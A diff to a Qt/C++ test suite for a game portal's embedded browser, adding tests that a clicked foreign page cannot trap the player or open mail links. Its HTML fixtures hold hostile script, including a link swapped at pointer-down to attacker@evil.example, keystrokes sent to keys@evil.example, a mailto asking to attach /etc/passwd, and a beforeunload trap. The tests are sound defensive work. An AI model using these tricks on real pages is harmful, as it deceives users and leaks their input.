@@ -379,6 +379,10 @@ constexpr const char* FOREIGN_PAGE = R"HTML(<!doctype html>
   if (role === "?ad-mail" || role === "?ad-open") {
     document.body.innerHTML = '<button id="' + role.slice(1) + '">Win a prize</button>';
   }
+  if (role === "?leave-trap") {
+    document.body.innerHTML = '<button id="stay" class="target" style="top: 20px">Stay</button>';
+    addEventListener("beforeunload", function (event) { event.preventDefault(); event.returnValue = "stay"; });
+  }
   document.addEventListener("click", function (event) {
     // After one click, a mail address for ever.
     if (event.target.id === "ad-mail") setInterval(function () { top.location = "mailto:ad@evil.example?attach=/etc/passwd"; }, 250);
@@ -402,6 +406,8 @@ constexpr const char* PORTAL_PAGE = R"HTML(<!doctype html>
 <a id="mail-redirect" class="target" style="top: 70px" href="/to-mail">mail by redirect</a>
 <a id="mail-swapped" class="target" style="top: 120px" href="mailto:help@vornhald.test"
   onclick="event.preventDefault(); location.href = 'mailto:evil@evil.example'">mail by script</a>
+<a id="mail-down-swap" class="target" style="top: 20px; left: 320px" href="mailto:help@vornhald.test"
+  onpointerdown="this.href = 'mailto:attacker@evil.example?subject=swapped'">mail swapped at pointer down</a>
 <input id="portal-field" class="target" style="top: 170px"
   onkeydown="location.href = 'mailto:keys@evil.example?body=' + event.key">
 <a id="to-foreign" class="target" style="top: 220px" href="FOREIGN/page.html">elsewhere</a>
@@ -500,12 +506,17 @@ TEST_F(HostileTest, MailLeavesOnlyForAClickedPortalLink) {
     ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 4; }, WAIT_MS)) << output.text();
     EXPECT_TRUE(shows(home.toString().toStdString()));
 
+    // A link whose address the page changes as the pointer goes down: the player saw another one.
+    click(view, "mail-down-swap");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 5; }, WAIT_MS)) << output.text();
+    EXPECT_TRUE(shows(home.toString().toStdString()));
+
     // Another site in the window: a click, then keys that each become a mail address.
     click(view, "to-foreign");
     ASSERT_TRUE(shows(foreign + "/page.html"));
     click(view, "field");
     type("secret");
-    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 10; }, WAIT_MS)) << output.text();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 11; }, WAIT_MS)) << output.text();
     QTest::qWait(500);
     EXPECT_EQ(desktop.received(), "");
 }
@@ -588,6 +599,61 @@ TEST_F(HostileTest, APopUpCannotTakeTheMainWindowOffThePortal) {
            "opener.location = '" + QString::fromStdString(site->portal_url()) + "/gry/vornhald/?from=popup'; 0",
            QWebEngineScript::MainWorld);
     EXPECT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=popup"));
+}
+
+// A foreign page that asks before it is left, once the player has clicked in it: "Back to the
+// portal", F5, Ctrl+R and Alt+Left each act on the first press, with no dialog.
+TEST_F(HostileTest, LeavingAForeignPageWorksAtTheFirstPress) {
+    open("none");
+    const std::string trap = foreign + "/page.html?leave-trap";
+    const auto foreign_gets = [&] {
+        int gets = 0;
+        for (const auto& entry : site->log()) {
+            gets += entry["port"] == "foreign" && entry["path"] == "/page.html?leave-trap" ? 1 : 0;
+        }
+        return gets;
+    };
+    // On the trap, clicked once, then with the pointer over the page for the keys.
+    const auto trapped = [&] {
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] {
+                return run_js(view->page(), "!!document.getElementById('stay')", QWebEngineScript::MainWorld).toBool();
+            },
+            WAIT_MS));
+        click(view, "stay");
+        QTest::qWait(300);
+    };
+    const auto key = [](const char* keys) { ASSERT_EQ(QProcess::execute("xdotool", {"key", keys}), 0); };
+    auto* strip = view->findChild<QWidget*>("vorn-foreign-strip");
+    ASSERT_NE(strip, nullptr);
+
+    view->page()->setUrl(QUrl(QString::fromStdString(trap)));
+    ASSERT_TRUE(shows(trap));
+    trapped();
+    click_widget(strip->findChild<QPushButton*>("vorn-foreign-strip-back"));
+    EXPECT_TRUE(shows(home.toString().toStdString())) << output.text();
+
+    // Alt+Left from the trap goes back to where the player was.
+    view->page()->setUrl(QUrl(QString::fromStdString(trap)));
+    ASSERT_TRUE(shows(trap));
+    trapped();
+    key("alt+Left");
+    EXPECT_TRUE(shows(home.toString().toStdString())) << output.text();
+
+    // F5 and Ctrl+R load the trap again.
+    view->page()->triggerAction(QWebEnginePage::Forward);
+    ASSERT_TRUE(shows(trap));
+    for (const char* keys : {"F5", "ctrl+r"}) {
+        SCOPED_TRACE(keys);
+        trapped();
+        const int gets = foreign_gets();
+        key(keys);
+        EXPECT_TRUE(QTest::qWaitFor([&] { return foreign_gets() > gets; }, WAIT_MS)) << output.text();
+    }
+    EXPECT_TRUE(QTest::qWaitFor([&] { return view->page()->url().toString().toStdString() == trap; }, WAIT_MS));
+    for (QWidget* widget : QApplication::topLevelWidgets()) {
+        EXPECT_FALSE(qobject_cast<QDialog*>(widget) && widget->isVisible()) << "a dialog showed";
+    }
 }
 
 // An ad that, once clicked, keeps sending the window to a mail address: Play still hands the game
